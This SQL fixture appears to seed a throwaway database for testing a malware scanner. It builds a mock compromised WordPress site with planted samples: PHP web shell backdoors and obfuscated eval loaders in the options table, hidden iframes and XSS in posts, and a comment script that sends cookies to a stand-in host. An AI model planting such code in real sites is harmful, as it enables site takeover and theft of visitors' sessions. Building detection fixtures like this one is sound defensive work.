-- A small WordPress-like site after a compromise: benign rows, and at least one planted value
-- for every pattern sqlsift knows. Loaded by scripts/demo.sh into a throwaway server.
DROP DATABASE IF EXISTS sample;
CREATE DATABASE sample CHARACTER SET utf8mb4 COLLATE utf8mb4_general_ci;
USE sample;

CREATE TABLE wp_posts (
  ID BIGINT UNSIGNED NOT NULL AUTO_INCREMENT PRIMARY KEY,
  post_id VARCHAR(20) NOT NULL,
  post_title TEXT NOT NULL,
  post_content LONGTEXT NOT NULL,
  post_date DATETIME NOT NULL
);
INSERT INTO wp_posts (post_id, post_title, post_content, post_date) VALUES
  ('p-1', 'Hello world', '<p>Welcome to our new site. We sell hand-made pottery.</p>', '2024-03-01 09:00:00'),
  ('p-2', 'Opening hours', '<p>Monday to Friday, 9 to 17.</p>', '2024-03-02 10:30:00'),
  ('p-3', 'Spring sale', '<p>Everything 20% off!</p><script src="https://cdn.example.invalid/x.js"></script><script>document.location="http://spam.invalid/"</script>', '2024-03-05 08:15:00'),
  ('p-4', 'Contact', '<p>Write to us.</p><iframe src="http://evil.invalid/" width=0 height=0 style="visibility:hidden"></iframe>', '2024-03-06 12:00:00'),
  ('p-5', 'Gallery', '<a href="javascript:void(document.cookie)">photos</a> <img src=x onerror=alert(1)>', '2024-03-07 16:45:00');

CREATE TABLE wp_options (
  option_id BIGINT UNSIGNED NOT NULL AUTO_INCREMENT PRIMARY KEY,
  option_name VARCHAR(191) NOT NULL,
  option_value LONGTEXT NOT NULL,
  autoload VARCHAR(20) NOT NULL DEFAULT 'yes'
);
INSERT INTO wp_options (option_name, option_value) VALUES
  ('siteurl', 'https://pottery.example.invalid'),
  ('blogname', 'Pottery & More'),
  ('active_plugins', 'a:2:{i:0;s:19:"akismet/akismet.php";i:1;s:9:"hello.php";}'),
  ('widget_text', '<?php @error_reporting(0); eval(base64_decode($_POST["x"])); ?>'),
  ('theme_mods_footer', '<?php $f = gzinflate(str_rot13(base64_decode("ZXZhbCgkX1BPU1RbMF0pOw=="))); assert($f); ?>'),
  ('cron_payload', CONCAT('data:', REPEAT('QUJDREVGR0hJSktMTU5PUFFSU1RVVldYWVo0NTY3', 8), '==')),
  ('backdoor', '<?php /* c99 shell loader */ $_GET["c"]($_GET["a"]); ?>'),
  ('legacy_cb', '<?php $h = create_function("$a", "return $a;"); system("id"); $cb = "x"; $cb($h); ?>'),
  ('obfuscated', '$s = "\\x65\\x76\\x61\\x6c";');

CREATE TABLE wp_comments (
  comment_id BIGINT UNSIGNED NOT NULL AUTO_INCREMENT PRIMARY KEY,
  comment_post_ID BIGINT UNSIGNED NOT NULL,
  comment_author TINYTEXT,
  comment_content TEXT NOT NULL
);
INSERT INTO wp_comments (comment_post_ID, comment_author, comment_content) VALUES
  (1, 'Alice', 'Lovely bowls, I bought two.'),
  (2, 'Bob', 'Are you open on Saturday?'),
  (3, 'spammer', 'Great post <script>new Image().src="http://x.invalid/?c="+document.cookie</script>');

CREATE TABLE wp_term_relationships (
  object_id BIGINT UNSIGNED NOT NULL,
  term_taxonomy_id BIGINT UNSIGNED NOT NULL,
  term_order INT NOT NULL DEFAULT 0,
  PRIMARY KEY (object_id, term_taxonomy_id)
);
INSERT INTO wp_term_relationships VALUES (1, 1, 0), (2, 1, 0), (3, 2, 0);

CREATE VIEW recent_posts AS SELECT post_title, post_content FROM wp_posts;

CREATE USER IF NOT EXISTS 'sample_reader'@'%' IDENTIFIED BY 'sample-pw';
GRANT SELECT ON sample.* TO 'sample_reader'@'%';
